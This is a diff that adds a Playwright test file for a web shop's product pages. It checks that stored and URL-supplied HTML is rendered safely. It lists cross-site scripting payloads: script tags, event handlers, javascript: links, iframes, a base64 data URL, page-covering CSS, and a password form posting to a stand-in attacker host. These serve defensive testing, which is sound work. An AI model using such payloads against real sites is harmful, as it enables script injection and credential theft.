@@ -1,0 +1,105 @@
+// Hostile content from the service and the address: nothing it carries runs, the page keeps its
+// layout, script or HTML picture addresses are not loaded, and query texts show as text.
+import type { Page } from '@playwright/test'
+import { test, expect, type Service } from './harness'
+
+/** Watches for anything a payload could make happen: the marker, a dialog, a navigation away. */
+async function watch(page: Page) {
+  const dialogs: string[] = []
+  page.on('dialog', (d) => {
+    dialogs.push(d.message())
+    void d.dismiss()
+  })
+  return {
+    dialogs,
+    marker: () => page.evaluate(() => (window as any).__pwned ?? null),
+  }
+}
+
+function productWith(s: Service, fields: Record<string, string>): number {
+  const { id } = s.get<{ id: number }>('SELECT id FROM goods WHERE total > 0 ORDER BY id LIMIT 1')!
+  const set = Object.keys(fields).map((k) => `${k} = @${k}`).join(', ')
+  s.app.db.prepare(`UPDATE goods SET ${set} WHERE id = @id`).run({ ...fields, id })
+  return id
+}
+
+/** The element at the centre of a box is that box's own (nothing lies over it). */
+async function onTop(page: Page, selector: string): Promise<boolean> {
+  return page.locator(selector).first().evaluate((el) => {
+    const r = el.getBoundingClientRect()
+    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
+    return !!hit && (el === hit || el.contains(hit))
+  })
+}
+
+const RICH: [kind: string, html: string][] = [
+  ['script', `<p>好茶</p><script>window.__pwned = 'script'</script>`],
+  ['event handlers', `<img src="x-missing.png" onerror="window.__pwned = 'onerror'"><p onclick="window.__pwned = 'onclick'" id="tap-me">点这里</p>`],
+  ['javascript: link', `<a id="tap-me" href="javascript:window.__pwned = 'link'">查看详情</a>`],
+  ['iframe', `<iframe srcdoc="<script>parent.__pwned = 'iframe'</script>"></iframe><iframe src="javascript:parent.__pwned = 'iframe2'"></iframe><p>茶</p>`],
+  ['form', `<form action="https://evil.example/steal" method="post"><input name="password" placeholder="输入密码"><button id="tap-me">提交</button></form>`],
+  ['svg with script', `<svg width="20" height="20"><script>window.__pwned = 'svg'</script><a href="javascript:window.__pwned = 'svglink'"><text id="tap-me" y="15">x</text></a></svg><svg onload="window.__pwned = 'svgload'"></svg>`],
+  ['overlaying CSS', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">盖住页面</div><style>body{visibility:hidden}</style><div style="margin-top:-2000px;height:3000px;background:blue"></div>`],
+]
+
+test.describe('rich text from the service', () => {
+  for (const [kind, html] of RICH) {
+    test(`${kind}: nothing runs and the product page keeps its layout`, async ({ page, service, openApp }) => {
+      const w = await watch(page)
+      const id = productWith(service, { content: `<h3>介绍</h3>${html}` })
+      await openApp(page, { member: 1, path: `/details?id=${id}` })
+      const rich = page.locator('.pd-page .rich-text').first()
+      await expect(rich.locator('h3')).toHaveText('介绍')
+      await rich.scrollIntoViewIfNeeded()
+      const tap = rich.locator('#tap-me')
+      if (await tap.count()) await tap.first().click({ force: true })
+      await page.waitForTimeout(300)
+
+      expect(await w.marker()).toBeNull()
+      expect(w.dialogs).toEqual([])
+      expect(page.url()).toContain(`#/details?id=${id}`)
+      const found = await rich.evaluate((el) => ({
+        banned: el.querySelectorAll('script, iframe, form, input, button, style, object, embed').length,
+        handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
+        jsLinks: [...el.querySelectorAll('[href]')].map((n) => n.getAttribute('href')).filter((h) => /^\s*javascript:/i.test(h ?? '')),
+      }))
+      expect(found).toEqual({ banned: 0, handlers: [], jsLinks: [] })
+      // The header and the bottom bar are still the page's own, uncovered.
+      await page.evaluate(() => window.scrollTo(0, 0))
+      expect(await onTop(page, '.header-bar__back')).toBe(true)
+      expect(await onTop(page, '.pd-bar')).toBe(true)
+      await expect(page.locator('body')).toBeVisible()
+    })
+  }
+})
+
+test('service texts with markup show as text; script and HTML picture addresses are not loaded', async ({ page, service, openApp }) => {
+  const w = await watch(page)
+  const title = `<img src=x onerror="window.__pwned='title'">龙井<b>特价</b>`
+  productWith(service, {
+    title,
+    thumb: `javascript:window.__pwned='thumb'`,
+    app_thumb_url: 'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0nZGF0YSc8L3NjcmlwdD4=',
+    ishot: '1',
+    isnew: '1',
+  })
+  const requested: string[] = []
+  page.on('request', (r) => requested.push(r.url()))
+  await openApp(page, { member: 1, path: '/' })
+  await expect(page.getByText(title).first()).toBeVisible()
+  const sources = await page.locator('#app img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
+  expect(sources.filter((s) => /^\s*(javascript|data:text)/i.test(s))).toEqual([])
+  expect(requested.filter((u) => /^(javascript|data:text)/i.test(u))).toEqual([])
+  expect(await w.marker()).toBeNull()
+  expect(w.dialogs).toEqual([])
+})
+
+test('query values with markup show as text', async ({ page, openApp }) => {
+  const w = await watch(page)
+  const hostile = `<img src=x onerror="window.__pwned='query'"><script>window.__pwned='q2'</script>茶`
+  await openApp(page, { member: 1, path: `/category/list?pid=1&cid=2&title=${encodeURIComponent(hostile)}` })
+  await expect(page.locator('.header-bar__title')).toHaveText(hostile)
+  expect(await page.locator('.header-bar__title img, .header-bar__title script').count()).toBe(0)
+  expect(await w.marker()).toBeNull()
+  expect(w.dialogs).toEqual([])
+})
